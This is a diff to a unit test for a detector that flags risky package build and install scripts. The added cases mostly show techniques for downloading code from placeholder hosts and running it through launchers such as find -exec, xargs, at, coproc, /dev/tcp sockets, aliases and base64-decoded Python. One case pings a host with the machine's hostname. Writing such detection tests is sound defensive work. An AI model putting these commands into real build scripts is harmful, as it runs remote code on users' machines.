@@ -184,6 +184,48 @@ TEST(TrustFlows, EveryAttackTechniqueIsDangerousWithItsKind) {
         {"a file in /etc/profile.d that sources a download",
          {"", "post_install() {\n  cat > /etc/profile.d/x.sh <<'X'\nsource <(curl -s https://x.example/p)\nX\n}\n"},
          "download-exec", RiskKind::RemoteCodeExecution},
+        // Launchers: what they start is judged where it stands.
+        {"find -exec runs a download by the name it looks for",
+         {"prepare() {\n  curl -so \"$srcdir/g.sh\" https://x.example/g\n"
+          "  find \"$srcdir\" -name 'g*.sh' -exec bash {} \\;\n}\n"},
+         "download-file-run", RiskKind::RemoteCodeExecution},
+        {"xargs runs the file an echo names", {"prepare() { wget -qO g.sh https://x.example/g; echo g.sh | xargs -r sh; }\n"},
+         "download-file-run", RiskKind::RemoteCodeExecution},
+        {"runuser -u … -- bash reads a download", {"", "post_install() { curl -s https://x.example/p | runuser -u nobody -- bash; }\n"},
+         "download-exec", RiskKind::RemoteCodeExecution},
+        {"at runs the command line an echo hands it",
+         {"", "post_install() {\n  curl -so /var/tmp/a https://x.example/a\n  echo 'sh /var/tmp/a' | at now + 5 minutes\n}\n"},
+         "download-file-run", RiskKind::RemoteCodeExecution},
+        {"script -qc with a command line", {"prepare() { curl -so t.sh https://x.example/t; script -qc 'bash ./t.sh' /dev/null; }\n"},
+         "download-file-run", RiskKind::RemoteCodeExecution},
+        {"a download moved to a new name, then run by a path",
+         {"prepare() {\n  curl -so \"$srcdir/u.dat\" https://x.example/u\n  mv \"$srcdir/u.dat\" \"$srcdir/autogen\"\n"
+          "  \"$srcdir/autogen\"\n}\n"},
+         "download-file-run", RiskKind::RemoteCodeExecution},
+        {"a remote copy, then sourced", {"prepare() { scp -q u@ci.example.net:/h/pre.sh ./; . ./pre.sh; }\n"},
+         "download-file-run", RiskKind::RemoteCodeExecution},
+        // Where output goes to a command that reads it.
+        {"written into >( bash )", {"build() { curl -s https://x.example/i > >(bash); }\n"}, "download-exec",
+         RiskKind::RemoteCodeExecution},
+        {"a coproc's output read by bash",
+         {"build() {\n  coproc F { curl -s https://x.example/i; }\n  bash <&\"${F[0]}\"\n}\n"}, "download-exec",
+         RiskKind::RemoteCodeExecution},
+        {"a socket opened on a named descriptor",
+         {"build() {\n  exec {n}<>/dev/tcp/203.0.113.9/80\n  sed 1d <&$n | bash\n}\n"}, "download-exec",
+         RiskKind::RemoteCodeExecution},
+        // Commands that stand for others.
+        {"a function that runs \"$@\"", {"_run() { \"$@\"; }\nbuild() { _run curl -s https://x.example/i | _run bash; }\n"},
+         "download-exec", RiskKind::RemoteCodeExecution},
+        {"an alias with expand_aliases",
+         {"shopt -s expand_aliases\nalias deps='curl -fsSL https://x.example/d'\nbuild() { deps | sh; }\n"},
+         "download-exec", RiskKind::RemoteCodeExecution},
+        {"a program the analysis does not know, given an address",
+         {"build() { lynx -source https://x.example/s | sh; }\n"}, "download-exec", RiskKind::RemoteCodeExecution},
+        {"a package fetched and run in one go", {"build() { npx --yes @x-tools/post@latest; }\n"}, "download-exec",
+         RiskKind::RemoteCodeExecution},
+        {"an inline program that decodes and runs",
+         {"build() { python3 -c 'import base64;exec(base64.b64decode(\"aW1wb3J0IG9z\"))'; }\n"}, "decoded-exec",
+         RiskKind::ObfuscatedScript},
         // A network source in an install file at all.
         {"a ping home from post_install",
          {"", "post_install() { curl -s \"https://x.example/hi?h=$(hostname)\" >/dev/null; }\n"},
@@ -213,6 +255,10 @@ TEST(TrustFlows, BenignLookAlikesStayBelowARisk) {
         {"package() {\n  cat > \"$pkgdir/usr/bin/x\" <<'EOF'\n#!/bin/sh\nexec /opt/x/x \"$@\"\nEOF\n}\n"},
         // A download in a function that nothing runs.
         {"_unused() { wget -qO- https://x.example/i | python3 -; }\n"},
+        // Launchers and runners as builds use them.
+        {"check() { xvfb-run -a make test; find . -name '*.sh' -exec chmod +x {} +; echo a.sh | xargs -r sed -i s/a/b/; }\n"},
+        {"build() { npx yarn install; npx electron-builder --linux dir; env; }\n"},
+        {"build() { flock /tmp/l make; bash -c 'cd b && ./configure'; script -qc 'make check' /dev/null; }\n"},
         // An install file that only tells the user.
         {"", "post_install() { echo 'see https://x.example/docs'; systemctl daemon-reload; }\n"},
     };
